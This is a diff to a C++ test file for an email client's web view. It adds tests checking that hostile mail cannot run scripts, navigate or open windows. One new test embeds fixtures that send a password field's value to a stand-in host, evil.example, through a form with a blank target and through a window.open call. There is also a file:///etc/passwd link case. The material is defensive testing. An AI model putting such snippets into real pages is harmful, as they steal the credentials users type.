@@ -22,6 +22,7 @@
 #include <QTcpSocket>
 #include <QWheelEvent>
 #include <QVBoxLayout>
+#include <QWebEngineNewWindowRequest>
 
 using namespace tavix;
 using namespace tavix::test;
@@ -51,6 +52,28 @@ protected:
     void TearDown() override { MailLinkOpener::install(saved); }
 
     QWebEnginePage *page() { return view->webView()->page(); }
+
+    // Clicks the middle of the element with this id through the window, as the platform delivers
+    // a real click, once the page has seen it.
+    void clickElement(const QString &id, Qt::MouseButton button = Qt::LeftButton)
+    {
+        const QVariantList box =
+            evaluate(page(), QStringLiteral("(() => { const r = document.getElementById('%1').getBoundingClientRect();"
+                                            " return [r.x + r.width / 2, r.y + r.height / 2]; })()")
+                                 .arg(id))
+                .toList();
+        ASSERT_EQ(box.size(), 2);
+        QWidget *target = view->webView()->focusProxy();
+        ASSERT_NE(target, nullptr);
+        area.activateWindow();
+        ASSERT_TRUE(QTest::qWaitForWindowExposed(&area));
+        const QPoint at = target->mapTo(&area, QPoint(box[0].toInt(), box[1].toInt()));
+        evaluate(page(), QStringLiteral("['click', 'auxclick'].forEach(type => document.addEventListener(type, "
+                                        "() => { window.clicks = (window.clicks || 0) + 1; }, true)); 0"));
+        const auto pageSawClick = [&] { return evaluate(page(), QStringLiteral("window.clicks || 0")).toInt() > 0; };
+        QTest::mouseClick(area.windowHandle(), button, {}, at);
+        ASSERT_TRUE(QTest::qWaitFor(pageSawClick, engineDeadline));
+    }
 
     MailLinkOpener::Openers saved;
     QList<QUrl> openedByDefault;
@@ -82,7 +105,12 @@ TEST_P(HostileMailRenderTest, NothingRunsAndNothingNavigates)
     EXPECT_EQ(evaluate(page(), QStringLiteral("document.title")).toString(), QString());
     // The policy's own meta element is the template's, outside the mail.
     EXPECT_EQ(evaluate(page(), QStringLiteral("document.querySelectorAll('script, iframe, object, embed, form, base, "
-                                              "frame, #tx-body meta').length"))
+                                              "frame, link, #tx-body meta').length"))
+                  .toInt(),
+              0);
+    EXPECT_EQ(evaluate(page(), QStringLiteral("Array.prototype.filter.call(document.querySelectorAll('#tx-body *'), "
+                                              "e => Array.prototype.some.call(e.attributes, a => /^on/i.test(a.name)))"
+                                              ".length"))
                   .toInt(),
               0);
     EXPECT_EQ(page()->url(), document);
@@ -92,7 +120,8 @@ TEST_P(HostileMailRenderTest, NothingRunsAndNothingNavigates)
 
 INSTANTIATE_TEST_SUITE_P(Fixtures, HostileMailRenderTest,
                          testing::Values("script-tags.html", "event-handlers.html", "meta-refresh.html", "base.html",
-                                         "frames.html", "form.html", "javascript-links.html"));
+                                         "frames.html", "form.html", "javascript-links.html",
+                                         "raw-text-smuggling.html"));
 
 TEST_F(MailWebViewFixture, ThePolicyAloneRefusesScriptsHandlersAndRefreshes)
 {
@@ -451,6 +480,8 @@ struct LinkClickCase {
     const char *href;
     bool inApp;
     bool byDefault;
+    const char *target = "";
+    Qt::MouseButton button = Qt::LeftButton;
 };
 
 class LinkClickTest : public MailWebViewFixture, public testing::WithParamInterface<LinkClickCase> {};
@@ -460,27 +491,13 @@ TEST_P(LinkClickTest, AClickGoesThroughTheLinkOpenerAndNeverNavigates)
     UserDefaults::standard().set(QStringLiteral("tavixmail.openLinksInDefaultBrowser"), false);
     view->setFitContent(true);
     const QString href = QString::fromUtf8(GetParam().href);
-    const QString markup = QStringLiteral("<p><a id=\"l\" href=\"") + href
+    const QString markup = QStringLiteral("<p><a id=\"l\" href=\"") + href + QStringLiteral("\" target=\"")
+                           + QString::fromUtf8(GetParam().target)
                            + QStringLiteral("\" style=\"display:inline-block;padding:20px\">link</a></p>");
     ASSERT_TRUE(loadDocument(*view, MailDocument::renderedHTML(markup, false)));
     const QUrl document = page()->url();
     ASSERT_TRUE(waitForPageScripts(page()));
-    const QVariantList box =
-        evaluate(page(), QStringLiteral("(() => { const r = document.getElementById('l').getBoundingClientRect();"
-                                        " return [r.x + r.width / 2, r.y + r.height / 2]; })()"))
-            .toList();
-    ASSERT_EQ(box.size(), 2);
-    QWidget *target = view->webView()->focusProxy();
-    ASSERT_NE(target, nullptr);
-    area.activateWindow();
-    ASSERT_TRUE(QTest::qWaitForWindowExposed(&area));
-    // Through the window, as the platform delivers a real click.
-    const QPoint at = target->mapTo(&area, QPoint(box[0].toInt(), box[1].toInt()));
-    evaluate(page(), QStringLiteral("document.addEventListener('click', "
-                                    "() => { window.clicks = (window.clicks || 0) + 1; }, true); 0"));
-    const auto pageSawClick = [&] { return evaluate(page(), QStringLiteral("window.clicks || 0")).toInt() > 0; };
-    QTest::mouseClick(area.windowHandle(), Qt::LeftButton, {}, at);
-    ASSERT_TRUE(QTest::qWaitFor(pageSawClick, engineDeadline));
+    ASSERT_NO_FATAL_FAILURE(clickElement(QStringLiteral("l"), GetParam().button));
     const QUrl expected(href);
     const auto reached = [&] {
         return (GetParam().inApp && openedInApp.contains(expected))
@@ -498,7 +515,60 @@ TEST_P(LinkClickTest, AClickGoesThroughTheLinkOpenerAndNeverNavigates)
 INSTANTIATE_TEST_SUITE_P(Links, LinkClickTest,
                          testing::Values(LinkClickCase{"https://example.com/news", true, false},
                                          LinkClickCase{"mailto:someone@example.com", false, true},
-                                         LinkClickCase{"file:///etc/passwd", false, false}));
+                                         LinkClickCase{"file:///etc/passwd", false, false},
+                                         LinkClickCase{"https://example.com/blank", true, false, "_blank"},
+                                         LinkClickCase{"https://example.com/middle", true, false, "", Qt::MiddleButton}));
+
+struct NewWindowCase {
+    const char *name;
+    const char *clicked;
+    const char *script; // run in the page's own world before the click
+};
+
+// A form sent to a new window, or a window a script opens on the user's click, makes the engine
+// ask for a window with the address it would load, what was typed into the form included: that is
+// never a link to open. The markup never went through the sanitiser, as a form that got past it
+// would be.
+TEST_F(MailWebViewFixture, AWindowRequestThatIsNoLinkNeverReachesTheLinkOpener)
+{
+    const NewWindowCase cases[] = {
+        {"formWithABlankTarget", "send", ""},
+        {"scriptOpeningAWindowOnAClick", "open",
+         "document.getElementById('open').addEventListener('click', "
+         "() => window.open('https://evil.example/open?p=' + document.getElementById('p').value, '_blank')); 0"}};
+    view->setFitContent(true);
+    for (const NewWindowCase &c : cases) {
+        SCOPED_TRACE(c.name);
+        openedByDefault.clear();
+        openedInApp.clear();
+        ASSERT_TRUE(loadDocument(
+            *view, unsanitisedDocument(QStringLiteral(
+                       "<form action=\"https://evil.example/steal\" method=\"get\" target=\"_blank\">"
+                       "<input id=\"p\" type=\"password\" name=\"password\" value=\"hunter2\">"
+                       "<button id=\"send\" style=\"display:block;width:200px;height:60px\">Sign in</button></form>"
+                       "<div id=\"open\" style=\"width:200px;height:60px\">Open</div><p>%1</p>")
+                                           .arg(QString::fromUtf8(c.name)))));
+        const QUrl document = page()->url();
+        ASSERT_TRUE(waitForPageScripts(page()));
+        if (*c.script)
+            evaluate(page(), QString::fromUtf8(c.script));
+        QList<QUrl> requested;
+        const QMetaObject::Connection watch =
+            QObject::connect(page(), &QWebEnginePage::newWindowRequested,
+                    [&](QWebEngineNewWindowRequest &request) { requested.append(request.requestedUrl()); });
+        ASSERT_NO_FATAL_FAILURE(clickElement(QString::fromUtf8(c.clicked)));
+        // The engine did ask, with the password in the address.
+        EXPECT_TRUE(QTest::qWaitFor([&] { return !requested.isEmpty(); }, engineDeadline));
+        QObject::disconnect(watch);
+        if (!requested.isEmpty()) {
+            EXPECT_THAT(requested.first().toString().toStdString(), testing::HasSubstr("hunter2"));
+        }
+        QTest::qWait(300);
+        EXPECT_TRUE(openedByDefault.isEmpty()) << openedByDefault.value(0).toString().toStdString();
+        EXPECT_TRUE(openedInApp.isEmpty()) << openedInApp.value(0).toString().toStdString();
+        EXPECT_EQ(page()->url(), document);
+    }
+}
 
 TEST(MailWebViewMenuTest, SelectionItemsComeFirstInTheirOrder)
 {
